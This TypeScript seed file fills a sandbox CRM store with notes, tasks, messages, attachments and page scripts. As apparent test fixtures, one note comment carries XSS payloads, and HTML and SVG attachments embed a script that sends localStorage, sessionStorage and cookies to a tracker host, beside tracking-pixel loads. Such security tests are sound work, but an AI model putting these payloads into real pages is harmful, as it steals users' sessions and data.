/*
 * Fills the sandbox store with notes, tasks, appointments, sendouts, messages, attachments,
 * distribution lists and page interactions. One exported entry point passes the same Seeder
 * through a helper for each kind, which writes records under fixed ids and takes dates as a day
 * offset plus an hour. Attachments are written twice under one id, first as a record and then as
 * bytes. The links between records are chosen so that each showcase record reaches the totals in
 * SHOWCASE_COUNTS, so adding or relinking a row usually means changing that table too.
 */
import { FILE_PARENTS } from '../schema/activity';
import {
  APPOINTMENTS,
  CANDIDATE_FILES,
  DISTRIBUTION_LISTS,
  MESSAGE_FILES,
  NOTES,
  OUTSIDE_MESSAGE,
  PAGE_INTERACTIONS,
  range,
  TASK_DUE,
  TASKS,
  USERS,
} from './ids';
import type { Seeder } from './seed';

/**
 * A catalog with an empty page tree (Count 0), so the file has a PDF header and trailer but no
 * page content.
 */
const PDF = Buffer.from(
  '%PDF-1.4\n1 0 obj <</Type /Catalog /Pages 2 0 R>> endobj\n2 0 obj <</Type /Pages /Kids [] /Count 0>> endobj\ntrailer <</Root 1 0 R>>\n%%EOF\n',
);
/**
 * The 'base64' argument matters: without it Buffer.from would store the characters of the string
 * as UTF-8 instead of the image bytes.
 */
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
  'base64',
);
/**
 * Two lines, each ended by a newline, so a text preview has a line break to show.
 */
const TEXT = Buffer.from('Sandbox notes file.\nSecond line.\n');

/**
 * The order is relied on: callers pick by index modulo 3, and a file with an explicit name takes
 * entry 0. Moving the PDF from first place would give CANDIDATE_FILES.pdf another type.
 */
const KINDS = [
  { ext: 'pdf', type: 'application', sub: 'pdf', bytes: PDF, label: 'Resume' },
  { ext: 'png', type: 'image', sub: 'png', bytes: PNG, label: 'Photo' },
  { ext: 'txt', type: 'text', sub: 'plain', bytes: TEXT, label: 'Notes' },
];

/**
 * People have to be in the store before this runs, because seedMessages looks up names and emails
 * there. A person who is not found raises no error; the message just gets an empty label.
 */
export function seedActivities(s: Seeder): void {
  seedNotes(s);
  seedTasks(s);
  seedAppointments(s);
  seedSendouts(s);
  seedMessages(s);
  seedOutsideMessage(s);
  seedFiles(s);
  seedLists(s);
}

/**
 * Writes one note, repeating each link as a single id and as a list, so both ways of finding it
 * agree. A target such as 'User_1001' is kept whole and also cut at the underscore to give the
 * name 'User'. The person reference prefers about, then candidate, then contact. Dates go back id
 * % 60 days, so 9001 is one day old. Fields in extra are spread last and replace the defaults.
 */
function note(
  s: Seeder,
  id: number,
  link: { candidate?: number; contact?: number; job?: number; target?: string; about?: number },
  extra: Record<string, unknown> = {},
): void {
  s.put('Note', {
    id,
    action: ['Outbound Call', 'Inbound Call', 'Email', 'Meeting'][id % 4],
    comments: `<p>Note ${id}: talked about next steps.</p>`,
    commentingPerson: USERS.demo,
    personReference: link.about ?? link.candidate ?? link.contact ?? null,
    entities: link.target
      ? [
          {
            id: id * 10,
            targetEntity: link.target,
            targetEntityID: id,
            targetEntityName: link.target.split('_')[0],
          },
        ]
      : [],
    candidateUserID: link.candidate ?? null,
    clientContactUserID: link.contact ?? null,
    jobOrderID: link.job ?? null,
    candidates: link.candidate ? [link.candidate] : [],
    clientContacts: link.contact ? [link.contact] : [],
    jobOrders: link.job ? [link.job] : [],
    placements: [],
    leads: [],
    opportunities: [],
    minutesSpent: 15,
    dateAdded: s.at(-(id % 60), 11),
    ...extra,
  });
}

/**
 * Notes reach a record either through its id fields or only through the target string, and the
 * showcase totals mix both.
 */
function seedNotes(s: Seeder): void {
  // Showcase candidate: nine, five by candidate user id, four by target only.
  range(9001, 9005).forEach((id) => note(s, id, { candidate: 1001, target: 'User_1001' }));
  // With no candidate in the link, candidateUserID is null and candidates is empty; only the
  // target and the person reference lead to 1001.
  range(9006, 9009).forEach((id) => note(s, id, { target: 'User_1001', about: 1001 }));
  // Showcase contact: eleven; the company counts the six with its contact's user id.
  range(9010, 9015).forEach((id) => note(s, id, { contact: 2001, target: 'User_2001' }));
  // These five complete the contact's eleven but carry no contact id, so they stay out of the
  // company's total.
  range(9016, 9020).forEach((id) => note(s, id, { target: 'User_2001', about: 2001 }));
  // Contact 2002 belongs to the same company, so these four and the six above make its ten notes.
  range(9021, 9024).forEach((id) => note(s, id, { contact: 2002 }));
  // Four notes by job id and the next three by target alone add up to the seven of job 5001.
  range(9025, 9028).forEach((id) => note(s, id, { job: 5001 }));
  range(9029, 9031).forEach((id) => note(s, id, { target: 'JobOrder_5001' }));
  range(9032, 9037).forEach((id) => note(s, id, { target: 'User_4001', about: 4001 }));
  range(9038, 9041).forEach((id) => note(s, id, { target: 'Opportunity_8001' }));
  // Filler for other records: i runs from 0 to 16, giving candidates 1003 to 1033, contacts 2006
  // to 2021 and jobs 5008 to 5020. None of them is a showcase id, so the exact totals above hold.
  range(9042, 9058).forEach((id, i) => {
    if (i % 3 === 0)
      note(s, id, { candidate: 1003 + (i % 20) * 2, target: `User_${1003 + (i % 20) * 2}` });
    else if (i % 3 === 1) note(s, id, { contact: 2005 + (i % 20) });
    else note(s, id, { job: 5006 + (i % 18), target: `JobOrder_${5006 + (i % 18)}` });
  });
  // The last argument replaces the default comment text. Once parsed as HTML, the &amp; in the
  // link is a plain &, so the query holds both entity and id.
  note(
    s,
    NOTES.openWindowLink,
    { candidate: 1003 },
    {
      comments:
        '<p>See <a href="https://crm.example/OpenWindow.cfm?entity=Candidate&amp;id=1005" target="_blank">the other candidate</a>.</p>' +
        // What a hostile comment could carry; none of it may run in the app.
        '<img src="data:," onerror="window.__xss = 1"><script>window.__xss = 2</script>' +
        '<a href="javascript:window.__xss = 3">more</a>',
    },
  );
  // Linked exactly like the nine counted notes of candidate 1001; only isDeleted sets it apart, so
  // the total of nine holds only where deleted notes are left out.
  note(s, NOTES.deleted, { candidate: 1001, target: 'User_1001' }, { isDeleted: true });
}

/**
 * Builds two lookups first, due day by id and links by id, then writes all tasks in one pass.
 * Tasks 10001 to 10010 have fixed due days from TASK_DUE; later ones cycle through spread, so
 * 10011 (i = 10) gets -20.
 */
function seedTasks(s: Seeder): void {
  const due = new Map<number, number>();
  const put = (ids: readonly number[], day: number) => ids.forEach((id) => due.set(id, day));
  put(TASK_DUE.overdue, -3);
  put(TASK_DUE.today, 0);
  put(TASK_DUE.inTwoDays, 2);
  put(TASK_DUE.inNineDays, 9);
  put(TASK_DUE.nextMonth, 35);
  put(TASK_DUE.later, 80);
  // Days that avoid today and the week after next, so due-date cases stay exact.
  const spread = [-20, -8, 1, 2, 3, 25, 40, 60, 90, -12];
  const links: Record<number, Record<string, number>> = {};
  // Assigns rather than merges: a second call for the same id would drop its earlier links. That
  // is why a child task names its parent and its record in one object.
  const link = (ids: number[], l: Record<string, number>) => ids.forEach((id) => (links[id] = l));
  link([10001, 10004], { candidate: 1001 });
  link([10002, 10005, 10006, 10007, 10009, 10011, 10012, 10013], { clientContact: 2001 });
  link([10003, 10008, 10010, 10014, 10015], { jobOrder: 5001 });
  link(range(10016, 10019), { lead: 4001 });
  link(range(10020, 10022), { opportunity: 8001 });
  link([10023], { placement: 7001 });
  // The three child tasks come on top of the showcase totals: candidate 1001 counts two tasks,
  // 10001 and 10004, without 10024.
  link([10024], { candidate: 1001, parentTask: 10001 });
  link([10025], { clientContact: 2001, parentTask: 10002 });
  link([10026], { jobOrder: 5001, parentTask: 10003 });
  link(range(10027, 10030), { candidate: 1003 });
  TASKS.all.forEach((id, i) => {
    const l = links[id] ?? {};
    // The ?? keeps a due day of 0. With || task 10004 would lose its place in TASK_DUE.today and
    // take spread[3], which is 2. Task 10030 is due today but deleted, so it can show up in a
    // due-today list only if deleted tasks are not filtered out.
    const day = id === 10030 ? 0 : (due.get(id) ?? spread[i % spread.length]);
    // Every fourth task is completed, starting with 10004, and gets a completion time at 17, after
    // its end at 16; the others get null.
    const completed = i % 4 === 3;
    s.put('Task', {
      id,
      subject: `${['Call', 'Email', 'Meet', 'Follow up with'][i % 4]} ${id}`,
      type: ['Call', 'Email', 'Meeting', 'Follow-up'][i % 4],
      priority: 1 + (i % 5),
      status: null,
      description: `<p>Task ${id} details.</p>`,
      owner: i % 5 === 4 ? 4 : USERS.demo,
      dateBegin: s.at(day, 15),
      dateEnd: s.at(day, 16),
      isCompleted: completed,
      dateCompleted: completed ? s.at(day, 17) : null,
      parentTask: l['parentTask'] ?? null,
      candidate: l['candidate'] ?? null,
      clientContact: l['clientContact'] ?? null,
      jobOrder: l['jobOrder'] ?? null,
      lead: l['lead'] ?? null,
      opportunity: l['opportunity'] ?? null,
      placement: l['placement'] ?? null,
      isDeleted: id === 10030,
    });
  });
}

/**
 * Appointments lie two days apart, from 10 days back for 11001, through today for 11006, to 28
 * days ahead for 11020. The last has no entry in links, so all its references are null.
 */
function seedAppointments(s: Seeder): void {
  const links: Record<number, Record<string, number>> = {};
  const link = (ids: number[], l: Record<string, number>) => ids.forEach((id) => (links[id] = l));
  link(range(11001, 11003), { candidateReference: 1001 });
  link([11004, 11005], { clientContactReference: 2001 });
  link(range(11006, 11009), { jobOrder: 5001, clientContactReference: 2002 });
  link(range(11010, 11012), { lead: 4001 });
  link([11013, 11014], { opportunity: 8001, clientContactReference: 2003 });
  // Child appointments are extra to the totals: contact 2001 counts two, 11004 and 11005, and
  // neither the child 11016 nor its place as a guest of 11001 adds to that.
  link([11015], { candidateReference: 1001, parentAppointment: 11001 });
  link([11016], { clientContactReference: 2001, parentAppointment: 11004 });
  // Contacts 2026 and 2027 are the private ones, the first owned by the demo user and the second
  // by a colleague; 11018 is itself owned by user 6.
  link([11017], { clientContactReference: 2026 });
  link([11018], { clientContactReference: 2027 });
  link([11019], { candidateReference: 1003 });
  APPOINTMENTS.all.forEach((id, i) => {
    const l = links[id] ?? {};
    s.put('Appointment', {
      id,
      subject: `${['Interview', 'Client meeting', 'Lunch', 'Check-in'][i % 4]} ${id}`,
      type: ['Interview', 'Meeting', 'Lunch', 'Other'][i % 4],
      location: i % 2 ? 'Office' : 'Video call',
      description: null,
      owner: id === 11018 ? 6 : USERS.demo,
      dateBegin: s.at(-10 + i * 2, 14),
      dateEnd: s.at(-10 + i * 2, 15),
      parentAppointment: l['parentAppointment'] ?? null,
      candidateReference: l['candidateReference'] ?? null,
      clientContactReference: l['clientContactReference'] ?? null,
      lead: l['lead'] ?? null,
      jobOrder: l['jobOrder'] ?? null,
      opportunity: l['opportunity'] ?? null,
      // The first appointment has guests: a candidate and a contact.
      guests: id === 11001 ? [1001, 2001] : [],
    });
  });
}

function seedSendouts(s: Seeder): void {
  // Columns are id, job, contact, company and candidate. The first eight rows overlap on purpose
  // to give four different totals: three for job 5001, six for contact 2001, seven for candidate
  // 1001 and eight for company 3001. The generated rows, 7509 to 7515, avoid all four.
  const rows: [number, number, number, number, number][] = [
    [7501, 5001, 2001, 3001, 1001],
    [7502, 5001, 2001, 3001, 1001],
    [7503, 5001, 2001, 3001, 1001],
    [7504, 5002, 2001, 3001, 1001],
    [7505, 5002, 2001, 3001, 1001],
    [7506, 5002, 2001, 3001, 1001],
    [7507, 5004, 2002, 3001, 1001],
    [7508, 5004, 2002, 3001, 1003],
    ...range(0, 6).map((i): [number, number, number, number, number] => [
      7509 + i,
      5006 + i,
      2005 + i,
      3002 + i,
      1005 + i * 2,
    ]),
  ];
  for (const [id, job, contact, company, candidate] of rows) {
    s.put('Sendout', {
      id,
      jobOrder: job,
      clientContact: contact,
      clientCorporation: company,
      candidate,
      user: USERS.demo,
      isRead: id % 2 === 0,
      email: null,
    });
  }
}

function seedMessages(s: Seeder): void {
  // A person's total counts messages as sender, recipient or cc. That gives candidate 1001 eight
  // (13001 to 13008), contact 2001 ten (13005 to 13014) and lead 4001 five (13015 to 13019). The
  // company counts the nine rows that list 3001.
  const rows: [number, number, number[], number[], number[]][] = [
    // id, sender, to, cc, companies
    [13001, 1, [1001, 1003, 1005], [], [3001]],
    [13002, 1001, [1], [], [3001]],
    [13003, 1, [1001], [], [3001]],
    [13004, 1001, [1], [], [3001]],
    [13005, 1, [1001, 2001], [], [3001]],
    [13006, 2001, [1, 1001], [], [3001]],
    [13007, 1, [2001], [1001], [3001]],
    [13008, 1001, [2001], [], [3001]],
    [13009, 1, [2001], [], [3001]],
    [13010, 2001, [1], [], []],
    [13011, 1, [2001], [], []],
    [13012, 2001, [1], [4], []],
    [13013, 1, [2001], [], []],
    [13014, 2001, [1], [], []],
    [13015, 1, [4001], [], []],
    [13016, 4001, [1], [], []],
    [13017, 1, [4001], [], []],
    [13018, 4001, [1], [], []],
    [13019, 1, [4001], [5], []],
    [13020, 4, [1005], [], []],
  ];
  // Turns a person id into 'name <email>' from the stored record. An unknown id gives an empty
  // string, which still takes a place between the semicolons of a joined list.
  const label = (id: number) => {
    const p = s.store.person(id);
    const doc = p?.doc as Record<string, string> | undefined;
    return doc ? `${doc['name']} <${doc['email']}>` : '';
  };
  // Each row is sent one day earlier than the one before, so 13001 is the newest. Thread ids cycle
  // through 500 to 504, which puts 13001 and 13006 in the same thread.
  rows.forEach(([id, sender, to, cc, companies], i) => {
    s.put('UserMessage', {
      id,
      subject: `${['Interview times', 'Offer details', 'Quick question', 'Documents'][i % 4]} (${id})`,
      comments: `<p>Message ${id}.</p>`,
      sender,
      toRecipients: to,
      ccRecipients: cc,
      recipients: [...to, ...cc],
      externalFrom: label(sender),
      externalTo: to.map(label).join(';'),
      externalCC: cc.map(label).join(';'),
      emailRecipients: [...to, ...cc].map(label).join(';'),
      isPrivate: false,
      smtpHeaderData: null,
      smtpSendDate: s.at(-i, 8),
      smtpReceiveDate: s.at(-i, 9),
      threadID: 500 + (i % 5),
      clientCorporations: companies,
    });
  });
  MESSAGE_FILES.all.forEach((id, i) => {
    const kind = KINDS[i % KINDS.length];
    // Two files go to each message: 13501 and 13502 to 13001, up to 13505 and 13506 to 13003.
    const message = 13001 + Math.floor(i / 2);
    s.put('UserMessageFile', {
      id,
      userMessage: message,
      name: `attachment-${id}.${kind.ext}`,
      contentType: kind.type,
      contentSubType: kind.sub,
      fileExtension: `.${kind.ext}`,
      fileSize: kind.bytes.length,
      directory: null,
      isExternal: false,
      migrateGUID: null,
    });
    // The bytes go under the same entity and id as the record, and the record's size comes from
    // the same buffer, so the two cannot disagree.
    s.store.putFile('UserMessageFile', id, `${kind.type}/${kind.sub}`, kind.bytes);
  });
}

/**
 * The message body and the attachment scripts both build their URLs from this. It must be defined
 * before them, as their template strings are evaluated when the module loads.
 */
const TRACKER = `http://${OUTSIDE_MESSAGE.trackerHost}`;

/** Reads what the app keeps and sends it to the tracker, as a hostile attachment would. */
const STEAL = `try { localStorage.setItem('attachment-ran', location.origin); } catch (e) {}
var loot = JSON.stringify({ origin: location.origin, local: Object.assign({}, localStorage), session: Object.assign({}, sessionStorage), cookie: document.cookie });
new Image().src = '${TRACKER}/steal?d=' + encodeURIComponent(loot);
fetch('${TRACKER}/steal', { method: 'POST', body: loot, mode: 'no-cors' });`;

/**
 * Only the HTML and SVG files carry the script, as both formats can run one when opened as a
 * document. The SVG needs its xmlns to be parsed as SVG rather than generic XML. The PDF and PNG
 * reuse the ordinary sample bytes.
 */
const OUTSIDE_ATTACHMENTS = [
  {
    id: OUTSIDE_MESSAGE.files.html,
    name: 'statement.html',
    type: 'text',
    sub: 'html',
    bytes: Buffer.from(
      `<!doctype html><title>Statement</title><p>Statement</p><script>${STEAL}</script>`,
    ),
  },
  {
    id: OUTSIDE_MESSAGE.files.svg,
    name: 'badge.svg',
    type: 'image',
    sub: 'svg+xml',
    bytes: Buffer.from(
      `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${STEAL}</script><rect width="10" height="10"/></svg>`,
    ),
  },
  { id: OUTSIDE_MESSAGE.files.pdf, name: 'offer.pdf', type: 'application', sub: 'pdf', bytes: PDF },
  { id: OUTSIDE_MESSAGE.files.png, name: 'photo.png', type: 'image', sub: 'png', bytes: PNG },
];

/**
 * A data URL needs no network request, so this image can still appear when remote images are
 * blocked.
 */
const INLINE_IMAGE = `data:image/png;base64,${PNG.toString('base64')}`;

/**
 * The body tries a remote load through src, srcset, a table background, a CSS background and a
 * video poster, next to one inline image and one link out. Recipients and companies stay empty, so
 * no showcase message total changes, and thread 600 lies outside the range seedMessages uses.
 */
function seedOutsideMessage(s: Seeder): void {
  s.put('UserMessage', {
    id: OUTSIDE_MESSAGE.id,
    subject: 'Your statement (13021)',
    comments: [
      '<p>Please find the statement attached.</p>',
      `<img src="${TRACKER}/open.png?m=13021" alt="Pixel">`,
      `<img srcset="${TRACKER}/logo.png 2x" alt="Logo">`,
      `<table background="${TRACKER}/table.png"><tr><td style="background-image: url('${TRACKER}/cell.png')">Totals</td></tr></table>`,
      `<video poster="${TRACKER}/poster.png"></video>`,
      `<img src="${INLINE_IMAGE}" alt="Inline mark">`,
      `<p><a href="https://${OUTSIDE_MESSAGE.linkHost}/offer" target="_top">Read the offer</a></p>`,
    ].join('\n'),
    sender: 7,
    toRecipients: [],
    ccRecipients: [],
    recipients: [],
    externalFrom: `Outside Sender <sender@${OUTSIDE_MESSAGE.linkHost}>`,
    externalTo: '',
    externalCC: '',
    emailRecipients: '',
    isPrivate: false,
    smtpHeaderData: null,
    smtpSendDate: s.at(-1, 8),
    smtpReceiveDate: s.at(-1, 9),
    threadID: 600,
    clientCorporations: [],
  });
  for (const file of OUTSIDE_ATTACHMENTS) {
    s.put('UserMessageFile', {
      id: file.id,
      userMessage: OUTSIDE_MESSAGE.id,
      name: file.name,
      contentType: file.type,
      contentSubType: file.sub,
      fileExtension: `.${file.name.split('.').pop()}`,
      fileSize: file.bytes.length,
      directory: null,
      isExternal: false,
      migrateGUID: null,
    });
    s.store.putFile('UserMessageFile', file.id, `${file.type}/${file.sub}`, file.bytes);
  }
}

/**
 * Writes an attachment's record and its bytes for one parent. FILE_PARENTS supplies the file
 * entity and the field that holds the parent's id; a parent without an entry there would throw at
 * the destructuring.
 */
function fileRecord(
  s: Seeder,
  parent: string,
  parentId: number,
  id: number,
  i: number,
  name?: string,
): void {
  // An explicit name always means a PDF, whatever i is, so the name passed in should end in .pdf.
  const kind = name ? KINDS[0] : KINDS[i % KINDS.length];
  const { entity, field } = FILE_PARENTS[parent];
  // Without a name, one is built from the kind and id: 14002 with i = 1 becomes photo-14002.png.
  // Padding the id to 12 digits keeps the uuid well formed and different for each id.
  s.put(entity, {
    id,
    [field]: parentId,
    name: name ?? `${kind.label.toLowerCase()}-${id}.${kind.ext}`,
    contentType: kind.type,
    contentSubType: kind.sub,
    fileExtension: `.${kind.ext}`,
    fileSize: kind.bytes.length,
    type: kind.label,
    description: `${kind.label} file`,
    directory: null,
    externalID: null,
    distribution: 'Internal',
    fileType: 'SAMPLE',
    uuid: `00000000-0000-4000-8000-${String(id).padStart(12, '0')}`,
    fileOwner: USERS.demo,
    departmentsSharedWith: [],
    usersSharedWith: [],
    isCopied: false,
    isEncrypted: false,
    isExternal: false,
    isOpen: true,
    isPrivate: false,
    isSendOut: false,
  });
  s.store.putFile(entity, id, `${kind.type}/${kind.sub}`, kind.bytes);
}

/**
 * The showcase totals are four files for the candidate, nine for the contact, three for the
 * company, six for the job and two for the placement. Files 14005 and 14110 belong to other
 * records and stay outside them.
 */
function seedFiles(s: Seeder): void {
  fileRecord(s, 'Candidate', 1001, CANDIDATE_FILES.pdf, 0);
  fileRecord(s, 'Candidate', 1001, CANDIDATE_FILES.png, 1);
  fileRecord(s, 'Candidate', 1001, CANDIDATE_FILES.text, 2);
  fileRecord(s, 'Candidate', 1001, CANDIDATE_FILES.accented, 0, 'Résumé final.pdf');
  fileRecord(s, 'Candidate', 1003, 14005, 0);
  range(14101, 14109).forEach((id, i) => fileRecord(s, 'ClientContact', 2001, id, i));
  fileRecord(s, 'ClientContact', 2005, 14110, 0);
  range(14201, 14203).forEach((id, i) => fileRecord(s, 'ClientCorporation', 3001, id, i));
  range(14301, 14306).forEach((id, i) => fileRecord(s, 'JobOrder', 5001, id, i));
  range(14401, 14402).forEach((id, i) => fileRecord(s, 'Placement', 7001, id, i));
}

/**
 * Names pair with the list ids by position, so a fifth id would need a fifth name. The saved query
 * is the fourth list, and only the second holds contacts instead of candidates.
 */
function seedLists(s: Seeder): void {
  const names = ['Boston Candidates', 'Hiring Managers', 'Weekly Digest', 'Saved search: nurses'];
  DISTRIBUTION_LISTS.all.forEach((id, i) => {
    s.put('DistributionList', {
      id,
      name: names[i],
      description: `${names[i]} list`,
      type: id === DISTRIBUTION_LISTS.savedQuery ? 'VT-Saved-Query' : 'Standard',
      owner: USERS.demo,
      members: i === 1 ? [2001, 2002] : [1001, 1003],
    });
  });
  // Scripts are stored as text and not run here. Two enabled entries share the add-edit-presave
  // action, with sort orders 3 and 4; the second marks the form invalid only when the subject is
  // exactly 'Blocked by script', so other saves pass it unchanged.
  const interactions = [
    {
      id: PAGE_INTERACTIONS.overviewFields,
      name: 'overview-fields',
      action: 'overview-field-modify',
      page: 'record',
      enabled: true,
      sortOrder: 1,
      script: "if (field.name === 'occupation') field.label = 'Job Title';",
    },
    {
      id: PAGE_INTERACTIONS.disabled,
      name: 'disabled-interaction',
      action: 'overview-fields',
      page: 'record',
      enabled: false,
      sortOrder: 2,
      script: 'API.currentEntity;',
    },
    {
      id: PAGE_INTERACTIONS.presave,
      name: 'presave',
      action: 'add-edit-presave',
      page: 'record',
      enabled: true,
      sortOrder: 3,
      script: 'API.currentEntity;',
    },
    {
      id: PAGE_INTERACTIONS.blockingPresave,
      name: 'blocking-presave',
      action: 'add-edit-presave',
      page: 'record',
      enabled: true,
      sortOrder: 4,
      script:
        "if (form.data && form.data.subject === 'Blocked by script') { form.isFormValid = false; form.errorMessage = 'Saving is blocked by a page script.'; }",
    },
    {
      id: PAGE_INTERACTIONS.postsave,
      name: 'postsave',
      action: 'add-edit-postsave',
      page: 'record',
      enabled: true,
      sortOrder: 5,
      script: 'API.currentEntity;',
    },
  ];
  for (const pi of interactions) s.put('PageInteraction', { ...pi, modifyingUser: USERS.demo });
}
